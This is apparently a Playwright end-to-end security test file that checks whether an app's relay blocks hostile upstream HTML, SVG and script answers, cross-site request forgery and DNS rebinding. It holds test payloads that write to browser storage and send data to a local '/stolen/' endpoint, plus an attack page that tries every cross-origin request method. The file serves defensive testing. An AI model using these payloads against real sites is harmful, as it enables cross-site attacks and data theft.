import { mkdtemp, readdir, readFile, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { build } from 'vite';
import { afterAll, beforeAll, describe, expect, inject } from 'vitest';
import { RELAY_REQUEST_HEADER } from '../src/platform/web/relay-http-client';
import { answer, startFaultServer, type FaultServer } from '../src/platform/node/fault-server';
import { startAppServer, type AppServer } from '../server/app/server';
import { it, test } from './support/fixture';

// Names that resolve to this machine, as an attacker's names would after DNS rebinding.
const EVIL = 'evil.test';
const REBIND = 'rebind.test';

/** The company server of these tests: it answers with pages, pictures and scripts. */
let company: FaultServer;
/** An app server of this file, whose relay lines the tests read. */
let logged: AppServer;
const relayLines: string[] = [];
let dist: string;

/** What a hostile answer does when it runs: marks the tab, writes to the stores, sends out. */
function payload(kind: string, origin: string): string {
  return `
window.name = 'ran:${kind}';
window.__ran = '${kind}';
try { localStorage.setItem('pwned', '${kind}'); } catch (e) {}
try { indexedDB.open('pwned-${kind}'); } catch (e) {}
fetch('${origin}/stolen/${kind}', { mode: 'no-cors' }).catch(function () {});
`;
}

const HOSTILE: Readonly<Record<string, { type: string; body: (origin: string) => string }>> = {
  html: {
    type: 'text/html; charset=utf-8',
    body: (o) =>
      `<!doctype html><body><script>${payload('html', o)}</script><img src="${o}/stolen/img">`,
  },
  svg: {
    type: 'image/svg+xml',
    body: (o) =>
      `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${payload('svg', o)}]]></script></svg>`,
  },
  js: { type: 'text/javascript', body: (o) => payload('js', o) },
};

const companyOrigin = (): string => `http://127.0.0.1:${company.port}`;

function attackPage(target: string): string {
  // Every way a foreign page can send a request without the app's help.
  return `<!doctype html><body><iframe name="sink"></iframe><script>
const target = ${JSON.stringify(target)};
const loaded = (el, attach) => new Promise((done) => {
  el.onload = el.onerror = () => done();
  attach(el);
});
const tries = [
  () => fetch(target + 'nocors', { mode: 'no-cors' }),
  () => fetch(target + 'cors'),
  () => fetch(target + 'header', { headers: { '${RELAY_REQUEST_HEADER}': '1' } }),
  () => fetch(target + 'post', { method: 'POST', mode: 'no-cors', body: '"select 1"' }),
  () => fetch(target + 'keepalive', { method: 'POST', mode: 'no-cors', keepalive: true, body: 'x' }),
  () => loaded(new Image(), (img) => { img.src = target + 'img'; }),
  () => loaded(document.createElement('script'), (s) => {
    s.src = target + 'script';
    document.head.append(s);
  }),
  () => loaded(document.createElement('iframe'), (f) => {
    f.src = target + 'frame';
    document.body.append(f);
  }),
  () => new Promise((done) => {
    const sink = document.querySelector('iframe[name=sink]');
    sink.onload = () => done();
    const form = document.createElement('form');
    form.method = 'POST';
    form.action = target + 'form';
    form.target = 'sink';
    document.body.append(form);
    form.submit();
  }),
];
Promise.allSettled(tries.map((t) => t())).then(() => { document.title = 'done ' + tries.length; });
</script>`;
}

test.override({
  launch: {
    // Chromium's own local-network check would stop a page under a public name from reaching
    // this machine before the app server could: off here, so that the server is what refuses.
    disableFeatures: ['LocalNetworkAccessChecks'],
    args: [`--host-resolver-rules=MAP ${EVIL} 127.0.0.1, MAP ${REBIND} 127.0.0.1`],
  },
});

beforeAll(async () => {
  company = await startFaultServer((request, res) => {
    const hostile = /\/OmbrixReports\.svc\/Evil\/(\w+)$/.exec(request.url)?.[1];
    const direct = /^\/direct\/(\w+)$/.exec(request.url)?.[1];
    const kind = hostile ?? direct;
    const entry = kind === undefined ? undefined : HOSTILE[kind];
    if (entry) {
      res.writeHead(200, { 'Content-Type': entry.type });
      res.end(entry.body(companyOrigin()));
    } else if (request.url === '/direct-script') {
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end('<!doctype html><script src="/direct/js"></script>');
    } else if (request.url.startsWith('/attack/')) {
      const target = `${logged.url}/relay/${company.authority}/OmbrixReports.svc/LoginData/demo,`;
      res.writeHead(200, { 'Content-Type': 'text/html' });
      res.end(attackPage(target));
    } else {
      answer(res, 404, '{}');
    }
  });
  dist = await mkdtemp(join(tmpdir(), 'kovalt-e2e-empty-'));
  logged = await startAppServer({ port: 0, distDir: dist, log: (l) => relayLines.push(l) });
});

afterAll(async () => {
  await logged.close();
  await company.close();
  await rm(dist, { recursive: true, force: true });
});

const hostileRequests = (): number =>
  company.requests.filter((r) => r.url.includes('/OmbrixReports.svc/')).length;
const stolen = (): string[] =>
  company.requests.filter((r) => r.url.startsWith('/stolen/')).map((r) => r.url);

/** The app's origin in a fresh context; `bypassCSP` takes the page policy away. */
async function appPage(
  browser: Browser,
  bypassCSP = false,
): Promise<{ context: BrowserContext; page: Page }> {
  const context = await browser.newContext({ bypassCSP });
  const page = await context.newPage();
  await page.goto(inject('appUrl'));
  return { context, page };
}

/** What the hostile answers left in the app's origin: markers, stores, anything sent out. */
async function traces(page: Page): Promise<unknown> {
  return page.evaluate(async () => ({
    ran: (window as unknown as { __ran?: string }).__ran ?? null,
    name: window.name,
    local: localStorage.getItem('pwned'),
    databases: (await indexedDB.databases())
      .map((d) => d.name ?? '')
      .filter((n) => n.startsWith('pwned')),
  }));
}

const CLEAN = { ran: null, name: '', local: null, databases: [] };

/** Puts a script element in the page and waits for its load or error. */
function addScript(page: Page, src: string, module: boolean): Promise<string> {
  return page.evaluate(
    ([url, isModule]) =>
      new Promise<string>((done) => {
        const script = document.createElement('script');
        if (isModule) script.type = 'module';
        script.onload = () => done('load');
        script.onerror = () => done('error');
        script.src = url;
        document.head.append(script);
      }),
    [src, module] as const,
  );
}

/**
 * Opens `url` as a tab's document and tells what became of it: a relayed answer is an attachment,
 * so it must end as a download, never as a page.
 */
async function navigate(context: BrowserContext, url: string): Promise<string> {
  const page = await context.newPage();
  return page.goto(url).then(
    async () => `a page named "${await page.evaluate(() => window.name)}"`,
    (error: unknown) =>
      String(error).includes('Download is starting') && page.url() === 'about:blank'
        ? 'a download'
        : String(error),
  );
}

describe('the hostile answers', () => {
  it('run when served as what they claim, outside the relay (the probes work)', async ({
    browser,
  }) => {
    const context = await browser.newContext();
    for (const kind of ['html', 'svg']) {
      expect(await navigate(context, `${companyOrigin()}/direct/${kind}`)).toBe(
        `a page named "ran:${kind}"`,
      );
    }
    expect(await navigate(context, `${companyOrigin()}/direct-script`)).toBe(
      'a page named "ran:js"',
    );
    await expect.poll(() => stolen().length).toBeGreaterThanOrEqual(3);
  });
});

type Way = 'navigation' | 'script' | 'module script';
type Guard = 'every guard' | 'the gate forced open' | 'the gate forced open, no page policy';
const ways: Way[] = ['navigation', 'script', 'module script'];
const guards: Guard[] = [
  'every guard',
  'the gate forced open',
  'the gate forced open, no page policy',
];

describe.each(Object.keys(HOSTILE))('an upstream %s answer opened through the relay', (kind) => {
  it.for(guards.flatMap((guard) => ways.map((way) => [way, guard] as const)))(
    'as a %s, with %s, runs nothing and reaches no store',
    async ([way, guard], { browser }) => {
      const stolenBefore = stolen().length;
      const { context, page } = await appPage(
        browser,
        guard === 'the gate forced open, no page policy',
      );
      if (guard !== 'every guard') {
        // The request goes out from the test instead, without the browser's fetch metadata and
        // with the app's header; the browser gets the relay's answer as it came.
        await context.route('**/relay/**', async (route) => {
          const headers = { ...route.request().headers(), [RELAY_REQUEST_HEADER]: '1' };
          await route.fulfill({ response: await route.fetch({ headers }) });
        });
      }
      const url = `/relay/${company.authority}/OmbrixReports.svc/Evil/${kind}`;
      const before = hostileRequests();
      if (way === 'navigation') {
        expect(await navigate(context, `${inject('appUrl')}${url}`)).toBe('a download');
      } else {
        expect(await addScript(page, url, way === 'module script')).toBe('error');
      }
      expect(await traces(page)).toEqual(CLEAN);
      // Each guard holds on its own: the relay refuses, the page policy blocks, the answer's
      // headers keep it from running. Where a request got through, it did reach the company.
      const reached =
        guard === 'every guard'
          ? false
          : guard === 'the gate forced open'
            ? way === 'navigation'
            : true;
      expect(hostileRequests() - before).toBe(reached ? 1 : 0);
      expect(stolen().length).toBe(stolenBefore);
    },
  );
});

describe('a foreign page', () => {
  it.for([
    ['another site', `http://${EVIL}`],
    ['the same site on another port', 'http://127.0.0.1'],
  ] as const)('on %s cannot make the relay fetch', async ([, origin], { browser }) => {
    const context = await browser.newContext();
    const page = await context.newPage();
    const lines = relayLines.length;
    const before = hostileRequests();
    await page.goto(`${origin}:${company.port}/attack/${encodeURIComponent(origin)}`);
    await expect.poll(() => page.title()).toMatch(/^done \d+$/);
    const attempts = Number((await page.title()).split(' ')[1]);
    // The requests did reach the relay, and each that did was refused there.
    const seen = relayLines.slice(lines);
    expect(seen.length).toBeGreaterThanOrEqual(attempts);
    expect(seen.every((line) => / refused (403|405): /.test(line))).toBe(true);
    expect(hostileRequests()).toBe(before);
  });
});

describe('the Host header', () => {
  it('refuses a name that resolved to this machine, for the page and for the relay', async ({
    browser,
  }) => {
    const context = await browser.newContext();
    const port = new URL(inject('appUrl')).port;
    const attacker = `http://${REBIND}:${port}/`;
    // The attacker's page, served first from the attacker's own address under its name; then
    // the name is pointed at this machine, and the page's requests count as same-origin there.
    await context.route(attacker, (route) =>
      route.fulfill({ contentType: 'text/html', body: '<!doctype html><title>attacker</title>' }),
    );
    const page = await context.newPage();
    await page.goto(attacker);
    await context.unroute(attacker);
    const refusal = await page.evaluate(async () => {
      const answer = await fetch('/');
      return {
        status: answer.status,
        disposition: answer.headers.get('content-disposition'),
        body: await answer.text(),
      };
    });
    // Refused as data, like every refusal: a navigation would only download it.
    expect(refusal).toMatchObject({ status: 421, disposition: 'attachment' });
    expect(refusal.body).not.toContain('id="root"');
    const before = hostileRequests();
    const relayed = await page.evaluate(
      async ([path, header]) => (await fetch(path, { headers: { [header]: '1' } })).status,
      [`/relay/${company.authority}/OmbrixReports.svc/Evil/html`, RELAY_REQUEST_HEADER] as const,
    );
    expect(relayed).toBe(421);
    expect(hostileRequests()).toBe(before);
    const local = await page.goto(`http://localhost:${port}/`);
    expect(local?.status()).toBe(200);
  });
});

describe('the diagnostics door', () => {
  it('is in the test build only', async ({ browser }) => {
    const { context, page } = await appPage(browser);
    await expect
      .poll(() =>
        page.evaluate(() => typeof (window as { kovaltDiagnostics?: unknown }).kovaltDiagnostics),
      )
      .toBe('function');
    await context.close();
    const outDir = await mkdtemp(join(tmpdir(), 'kovalt-release-'));
    const nodeEnv = process.env.NODE_ENV;
    process.env.NODE_ENV = 'production';
    try {
      await build({ logLevel: 'warn', build: { outDir, emptyOutDir: true } });
      const files = (await readdir(join(outDir, 'assets'))).filter((f) => f.endsWith('.js'));
      expect(files.length).toBeGreaterThan(0);
      for (const file of files) {
        expect(await readFile(join(outDir, 'assets', file), 'utf8')).not.toContain(
          'kovaltDiagnostics',
        );
      }
    } finally {
      process.env.NODE_ENV = nodeEnv;
      await rm(outDir, { recursive: true, force: true });
    }
  });
});
